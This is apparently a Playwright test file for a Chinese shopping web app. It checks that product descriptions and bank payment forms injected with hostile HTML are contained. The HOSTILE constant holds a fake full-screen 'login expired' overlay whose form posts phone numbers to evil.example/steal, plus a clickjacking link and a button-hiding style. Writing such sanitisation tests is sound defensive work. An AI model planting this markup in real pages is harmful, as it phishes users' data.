import { test, expect } from '@playwright/test'
import { API, putEntries, signIn } from './support'

// A goods description that tries to pass for the app and to catch its taps, in the real browser.
const GOODS = '.page[data-route="pages/GoodsDetails/GoodsDetails"]'
const HOSTILE =
  '<p>陈香浓郁，<a href="/pages/GoodsDetails/GoodsDetails?id=6">配小青柑</a>更佳</p>' +
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">' +
  '<p>登录已过期，请重新验证</p><form action="https://evil.example/steal" method="post"><input name="phone" placeholder="手机号"><button>验证</button></form></div>' +
  '<a href="https://evil.example/" style="position:fixed;inset:0;z-index:2147483647;display:block">&nbsp;</a>' +
  '<style>button{display:none!important}</style>'

test('a hostile description stays in its box: the app\'s buttons take their taps, and its links stay in the app', async ({ page }) => {
  await page.route('**' + API + '*', async (route) => {
    const body = route.request().postData() ?? ''
    if (!/(^|&)opt=GetArticlesSingle(&|$)/.test(body) || !/(^|&)ID=1(&|$)/i.test(body)) return route.fallback()
    const res = await route.fetch()
    const json = (await res.json()) as { ds: Array<Record<string, unknown>> }
    json.ds[0].ArtDetails = HOSTILE
    await route.fulfill({ response: res, json })
  })
  await page.goto('/wap/#/pages/GoodsDetails/GoodsDetails?id=1')
  const goods = page.locator(GOODS).first()
  await expect(goods.locator('.shell__html')).toContainText('登录已过期，请重新验证')
  await expect(page.locator('.shell__html form, .shell__html input, style')).toHaveCount(0)

  // the layer is drawn in the description's own box, not over the screen
  const layer = goods.locator('.shell__html div').filter({ hasText: '登录已过期' }).first()
  expect(await layer.evaluate((el) => getComputedStyle(el).position)).toBe('static')
  // the app's own buttons are still there and take the tap
  const buy = goods.getByRole('button', { name: '立即购买' })
  await expect(buy).toBeVisible()
  await buy.click()
  await expect(page).toHaveURL(/\/wap\/#\/pages\/GoodsDetails\/GoodsDetails\?id=1$/)
  await expect(goods.locator('.attr')).toBeVisible()
  await page.reload()

  // an internal link opens the goods page in the app
  await page.locator(GOODS).first().getByText('配小青柑').click()
  await expect(page).toHaveURL(/\/wap\/#\/pages\/GoodsDetails\/GoodsDetails\?id=6$/)
  await expect(page.locator(GOODS).last().locator('.shell__name')).toBeVisible()
})

test('a bank form with a field named "submit" is still posted to the bank', async ({ page, request }) => {
  const profile = await signIn(request)
  await page.goto('/wap/')
  await putEntries(page, { mytoken: profile.token, information: profile, SaleId: '', SpellID: '', sorderid: '' })
  await page.route('**' + API + '*', async (route) => {
    const res = await route.fetch()
    const text = await res.text()
    if (!text.includes('<form')) return route.fulfill({ response: res, body: text })
    const json = JSON.parse(text) as { msg: string }
    json.msg = json.msg.replace(/(<form[^>]*>)/, '$1<input type="hidden" name="submit" value="1"><input type="hidden" name="action" value="x">')
    await route.fulfill({ response: res, json })
  })
  await page.goto('/wap/#/pages/GoodsDetails/GoodsDetails?id=2')
  const goods = page.locator('.page[data-route="pages/GoodsDetails/GoodsDetails"]')
  await goods.getByRole('button', { name: '立即购买' }).click()
  await goods.locator('.attr').getByRole('button', { name: '确定' }).click()
  await page.locator('.page[data-route="pages/ConfirmOrder/ConfirmOrder"]').getByText('提交订单').click()
  const desk = page.locator('.page[data-route="pages/CashierDesk/CashierDesk"]')
  await desk.getByText('工行支付 （分期免息）', { exact: true }).click()
  await desk.locator('.desk__submit').click()
  const layer = page.locator('#icbc-html-container')
  await expect(layer).toBeVisible()
  await layer.getByRole('button', { name: '立刻提交' }).click()
  await expect(page).toHaveURL(/\/bank\/pay$/)
  await expect(page.getByRole('button', { name: '确认支付' })).toBeVisible()
})
